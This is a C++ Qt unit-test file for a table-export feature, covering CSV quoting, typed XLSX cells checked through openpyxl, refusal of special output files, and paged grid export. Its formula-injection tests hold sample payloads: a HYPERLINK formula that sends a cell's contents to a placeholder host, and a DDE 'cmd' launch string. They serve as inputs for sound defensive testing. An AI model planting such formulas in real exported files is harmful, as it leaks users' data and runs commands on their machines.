/*
 * Tests table export: TableWriter::open takes a path, a format and typed ExportColumns, writeRow
 * adds one row of QVariants in column order, and only finish() completes the file. cellValue turns
 * text as a grid shows it back into the typed value the writer expects, and RecordGrid::exportTo
 * sends a grid's whole paged list through the same writer. CSV output is compared byte for byte.
 * Workbooks are checked by running python3 with openpyxl on them and reading what it prints,
 * either as JSON or as plain lines.
 */
#include "Widgets.h"

#include "data/Money.h"
#include "ui/widgets/RecordGrid.h"
#include "ui/widgets/TableExport.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

using namespace halvern;

namespace {

// A file that cannot be opened gives an empty array, so the comparison with the expected bytes
// fails instead of the test stopping.
QByteArray readAll(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// The cells of the first sheet as JSON, read by openpyxl: numbers stay numbers,
// dates come back as "date:YYYY-MM-DD", with each cell's number format.
QJsonArray readXlsx(const QString& path)
{
    const char* script = R"(
import sys, json, datetime, openpyxl
wb = openpyxl.load_workbook(sys.argv[1])
rows = []
for row in wb.active.iter_rows():
    cells = []
    for c in row:
        v = c.value
        if isinstance(v, datetime.datetime):
            v = "date:" + v.date().isoformat()
        cells.append([v, c.number_format])
    rows.append(cells)
print(json.dumps(rows))
)";
    QProcess python;
    // The workbook path is the script's first argument. The interpreter path is fixed, so the
    // workbook checks need python3 with openpyxl there.
    python.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QString::fromLatin1(script), path});
    // A run longer than 60 seconds or a nonzero exit gives an empty array, which the caller's row
    // count then rejects.
    if (!python.waitForFinished(60000) || python.exitCode() != 0)
        return {};
    return QJsonDocument::fromJson(python.readAllStandardOutput()).array();
}

// There is one column of each cell type, and every writeRow below follows this order: text,
// number, money, date.
const QList<ExportColumn> columns
    = {{"Name", CellType::Text}, {"Visits", CellType::Number}, {"Balance", CellType::Money}, {"Date", CellType::Date}};

} // namespace

class TestTableExport : public QObject {
    Q_OBJECT
private Q_SLOTS:
    // RFC 4180: a header row, CRLF line ends, quotes only where a field needs them.
    void csvQuotesWhatNeedsQuoting()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath("list.csv");
        auto w = TableWriter::open(path, ExportFormat::Csv, columns);
        // Money values are whole units at ten thousand to one, always written with two decimals:
        // 12345 comes out as 1.23 and -5000 as -0.50. The name holds a comma, so it is quoted, and
        // its accented letter stays UTF-8.
        w->writeRow({QStringLiteral("O'Brien, Seán"), 3, qlonglong(12345), QDate(2026, 2, 28)});
        // The inner quotes are doubled and the field is quoted. The bare LF inside the field stays
        // as it is, while every line ends in CRLF. Empty QVariants leave empty fields.
        w->writeRow({QStringLiteral("Say \"hi\"\nthere"), QVariant(), qlonglong(-5000), QVariant()});
        // A fraction in a Number column keeps its decimals, and a zero money value is written
        // 0.00.
        w->writeRow({QStringLiteral("plain"), 0.5, qlonglong(0), QDate(2024, 2, 29)});
        QVERIFY(!QFile::exists(path)); // nothing shows before the file is complete
        w->finish();
        QCOMPARE(w->rowsWritten(), 3);
        QCOMPARE(readAll(path),
            QByteArray("Name,Visits,Balance,Date\r\n"
                       "\"O'Brien, Se\xc3\xa1n\",3,1.23,2026-02-28\r\n"
                       "\"Say \"\"hi\"\"\nthere\",,-0.50,\r\n"
                       "plain,0.5,0.00,2024-02-29\r\n"));
        // Neither the group nor others may read the file, and others may not write it.
        QCOMPARE(
            QFile::permissions(path) & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteOther), QFile::Permissions());
    }

    // Text a spreadsheet would take for a formula (OWASP's CSV injection) is written as text:
    // an apostrophe first, inside quotes. Numbers, negative ones too, stay numbers.
    void csvTextNeverBecomesAFormula_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("field");
        QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.test/?d=\"&A2,\"Click\")")
                                   << QByteArray("\"'=HYPERLINK(\"\"http://x.test/?d=\"\"&A2,\"\"Click\"\")\"");
        // A leading plus, minus, at sign, tab or carriage return is guarded like an equals sign.
        // The text gains an apostrophe and quotes even where nothing else in it would need
        // quoting.
        QTest::newRow("plus") << QStringLiteral("+971501234567") << QByteArray("\"'+971501234567\"");
        QTest::newRow("minus") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << QByteArray("\"'-2+3+cmd|' /C calc'!A0\"");
        QTest::newRow("at") << QStringLiteral("@SUM(1+1)*cmd") << QByteArray("\"'@SUM(1+1)*cmd\"");
        QTest::newRow("tab") << QStringLiteral("\t=1+1") << QByteArray("\"'\t=1+1\"");
        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << QByteArray("\"'\r=1+1\"");
        QTest::newRow("equals with a comma") << QStringLiteral("=1,2") << QByteArray("\"'=1,2\"");
        // Only the first character counts. Text with such signs further in, with a blank first, or
        // that already starts with an apostrophe is written unchanged and unquoted.
        QTest::newRow("inside is harmless") << QStringLiteral("a=b+c") << QByteArray("a=b+c");
        QTest::newRow("after a blank") << QStringLiteral(" =1") << QByteArray(" =1");
        QTest::newRow("apostrophe first") << QStringLiteral("'=1") << QByteArray("'=1");
    }
    void csvTextNeverBecomesAFormula()
    {
        QFETCH(QString, text);
        QFETCH(QByteArray, field);
        QTemporaryDir dir;
        const QString path = dir.filePath("list.csv");
        auto w = TableWriter::open(path, ExportFormat::Csv, columns);
        // The same text in a Money column that cannot read it stays text, and is guarded too.
        w->writeRow({text, -3, qlonglong(-12345), QDate(2026, 1, 2)});
        w->writeRow({QStringLiteral("n"), QVariant(), text, QVariant()});
        w->finish();
        // The -3 and -12345 on the first row show that negative numbers are not guarded: they come
        // out unquoted as -3 and -1.23.
        QCOMPARE(readAll(path),
            QByteArray("Name,Visits,Balance,Date\r\n") + field + ",-3,-1.23,2026-01-02\r\n" + "n,," + field + ",\r\n");
    }

    // Workbook cells hold text as text: a formula-like name is a string cell, never a formula.
    void xlsxTextNeverBecomesAFormula()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath("list.xlsx");
        auto w = TableWriter::open(path, ExportFormat::Xlsx, columns);
        const QString formula = QStringLiteral("=HYPERLINK(\"http://x.test/?d=\"&A2,\"Click\")");
        w->writeRow({formula, 1, qlonglong(-5000), QDate(2026, 1, 2)});
        w->writeRow({QStringLiteral("+971501234567"), 2, QStringLiteral("=1+1"), QDate(2026, 1, 3)});
        w->finish();
        QProcess python;
        // openpyxl's data_type is s for a string, n for a number and d for a date. min_row=2 skips
        // the header row.
        python.start(QStringLiteral("/usr/bin/python3"),
            {QStringLiteral("-c"),
                QStringLiteral("import sys, openpyxl\n"
                               "for row in openpyxl.load_workbook(sys.argv[1]).active.iter_rows(min_row=2):\n"
                               "    print('|'.join(c.data_type + ':' + str(c.value) for c in row))\n"),
                path});
        QVERIFY(python.waitForFinished(60000));
        QCOMPARE(python.exitCode(), 0);
        const QStringList lines = QString::fromUtf8(python.readAllStandardOutput()).split(u'\n', Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), 2);
        // -5000 money units become the number -0.5, and a date reads back as midnight of that day.
        QCOMPARE(lines[0], QStringLiteral("s:") + formula + QStringLiteral("|n:1|n:-0.5|d:2026-01-02 00:00:00"));
        // Formula-like text in the Money column cannot be read as money, so it stays a string
        // cell.
        QCOMPARE(lines[1], QStringLiteral("s:+971501234567|n:2|s:=1+1|d:2026-01-03 00:00:00"));
    }

    void xlsxCellsAreTyped()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath("list.xlsx");
        auto w = TableWriter::open(path, ExportFormat::Xlsx, columns);
        w->writeRow({QStringLiteral("O'Brien, Seán"), 3, Money::fromUnits(1234).toVariant(), QDate(2026, 2, 28)});
        w->writeRow({QStringLiteral("00042"), QVariant(), qlonglong(-5000), QVariant()});
        w->finish();
        // rows[0] is the header row, followed by one array per written row. Each cell is a pair of
        // value and number format.
        const QJsonArray rows = readXlsx(path);
        QCOMPARE(rows.size(), 3);
        QCOMPARE(rows[0].toArray()[2].toArray()[0].toString(), QStringLiteral("Balance"));
        const QJsonArray first = rows[1].toArray();
        QCOMPARE(first[0].toArray()[0].toString(), QStringLiteral("O'Brien, Seán"));
        QCOMPARE(first[1].toArray()[0].toDouble(), 3.0);
        // Money::fromUnits(1234) is written as the number 1234 with a thousands-grouped,
        // two-decimal format.
        QCOMPARE(first[2].toArray()[0].toDouble(), 1234.0);
        QCOMPARE(first[2].toArray()[1].toString(), QStringLiteral("#,##0.00"));
        QCOMPARE(first[3].toArray()[0].toString(), QStringLiteral("date:2026-02-28"));
        const QJsonArray second = rows[2].toArray();
        QCOMPARE(second[0].toArray()[0].toString(), QStringLiteral("00042")); // text keeps its zeros
        // An empty Visits value leaves the cell empty, which the script reports as null.
        QVERIFY(second[1].toArray()[0].isNull());
        QCOMPARE(second[2].toArray()[0].toDouble(), -0.5);
    }

    // An output that is a device or a link is refused; a regular file is replaced.
    void specialFilesAreRefused()
    {
        // A device path is refused when the writer is opened, before any row is written.
        QVERIFY_THROWS_EXCEPTION(std::runtime_error, TableWriter::open("/dev/null", ExportFormat::Csv, columns));
        QTemporaryDir dir;
        const QString target = dir.filePath("target.csv");
        // A symbolic link to the device is refused too, here with the workbook format.
        QFile::link("/dev/null", dir.filePath("link.csv"));
        QVERIFY_THROWS_EXCEPTION(
            std::runtime_error, TableWriter::open(dir.filePath("link.csv"), ExportFormat::Xlsx, columns));
        QFile old(target);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("old contents");
        old.close();
        // An existing regular file is overwritten whole: after finish only the header line
        // remains.
        auto w = TableWriter::open(target, ExportFormat::Csv, {{"A", CellType::Text}});
        w->finish();
        QCOMPARE(readAll(target), QByteArray("A\r\n"));
    }

    // Each row gives the text as a grid shows it, the column type, the value cellValue must
    // return, and an optional date format.
    void shownTextBecomesTypedValues_data()
    {
        QTest::addColumn<QString>("shown");
        QTest::addColumn<int>("type");
        QTest::addColumn<QVariant>("value");
        QTest::addColumn<QString>("dateFormat");
        // Money text drops its thousands separators and is scaled by 10000: 1,234.50 becomes
        // 12345000 and -0.05 becomes -500. Text that is not money stays a string.
        QTest::newRow("money with thousands")
            << "1,234.50" << int(CellType::Money) << QVariant(qlonglong(12345000)) << QString();
        QTest::newRow("negative money") << "-0.05" << int(CellType::Money) << QVariant(qlonglong(-500)) << QString();
        QTest::newRow("not money") << "n/a" << int(CellType::Money) << QVariant(QStringLiteral("n/a")) << QString();
        QTest::newRow("day/month/year") << "29/02/2024" << int(CellType::Date) << QVariant(QDate(2024, 2, 29))
                                        << QString();
        QTest::newRow("iso date") << "2026-12-13" << int(CellType::Date) << QVariant(QDate(2026, 12, 13)) << QString();
        // An impossible date stays the shown string rather than becoming null or a shifted date.
        QTest::newRow("no such day") << "31/04/2026" << int(CellType::Date) << QVariant(QStringLiteral("31/04/2026"))
                                     << QString();
        QTest::newRow("number") << "12.5" << int(CellType::Number) << QVariant(12.5) << QString();
        QTest::newRow("text keeps zeros")
            << "00042" << int(CellType::Text) << QVariant(QStringLiteral("00042")) << QString();
        // With no format named, slashed dates read day first, so 3/1/2026 is 3 January. A named
        // format decides the order, and text in any other form, ISO included, stays text.
        QTest::newRow("month first, as named")
            << "3/1/2026" << int(CellType::Date) << QVariant(QDate(2026, 3, 1)) << "M/d/yyyy";
        QTest::newRow("day first by default") << "3/1/2026" << int(CellType::Date) << QVariant(QDate(2026, 1, 3)) << "";
        QTest::newRow("not in the named format")
            << "2026-03-01" << int(CellType::Date) << QVariant(QStringLiteral("2026-03-01")) << "M/d/yyyy";
        QTest::newRow("day month name") << "05 Jan 2026" << int(CellType::Date) << QVariant(QDate(2026, 1, 5))
                                        << "dd MMM yyyy";
        // Text of blanks only gives a null QVariant.
        QTest::newRow("empty") << "  " << int(CellType::Money) << QVariant() << QString();
    }
    void shownTextBecomesTypedValues()
    {
        QFETCH(QString, shown);
        QFETCH(int, type);
        QFETCH(QVariant, value);
        QFETCH(QString, dateFormat);
        QCOMPARE(cellValue(shown, CellType(type), dateFormat), value);
    }

    // A paged grid exports its whole list, not only the rows it has fetched.
    void aGridExportsEveryRowOfItsList()
    {
        // Column 1 is hidden, so the export leaves it out: the header below has only Name and
        // Amount.
        RecordGrid grid("LIST", {"Name", "Hidden id", "Amount"});
        grid.table()->setColumnHidden(1, true);
        grid.setColumnTypes({CellType::Text, CellType::Number, CellType::Money});
        const int total = 12345;
        // The pager serves 12345 rows in pages of 100. setPager fetches only the first page.
        grid.setPager(
            [&](int offset, int limit) {
                QList<GridRow> rows;
                for (int i = offset; i < qMin(total, offset + limit); ++i)
                    rows.append(
                        {i, {QStringLiteral("row %1").arg(i), QString::number(i), QStringLiteral("%1.25").arg(i)}});
                return rows;
            },
            100);
        QCOMPARE(grid.rowCount(), 100);
        QTemporaryDir dir;
        const QString path = dir.filePath("grid.csv");
        // exportTo returns the number of rows written, which is the whole list and not the 100
        // rows fetched.
        QCOMPARE(grid.exportTo(path, ExportFormat::Csv), qint64(total));
        const QList<QByteArray> lines = readAll(path).split('\n');
        QCOMPARE(lines.size(), total + 2); // header, rows, and the empty piece after the last line end
        QCOMPARE(lines[0], QByteArray("Name,Amount\r"));
        // lines[0] is the header, so the row for i is lines[i + 1]. The last row, i = 12344, is
        // lines[12345], and its money text 12344.25 is written as a number again.
        QCOMPARE(lines[total], QByteArray("row 12344,12344.25\r"));
        QCOMPARE(grid.rowCount(), 100); // the grid itself fetched nothing more
        // The grid's table carries the export as its first action, bound to Ctrl+Shift+E.
        QVERIFY(grid.table()->actions().first()->shortcut() == QKeySequence(Qt::CTRL | Qt::SHIFT | Qt::Key_E));
    }
};

QTEST_MAIN(TestTableExport)
#include "tst_tableexport.moc"
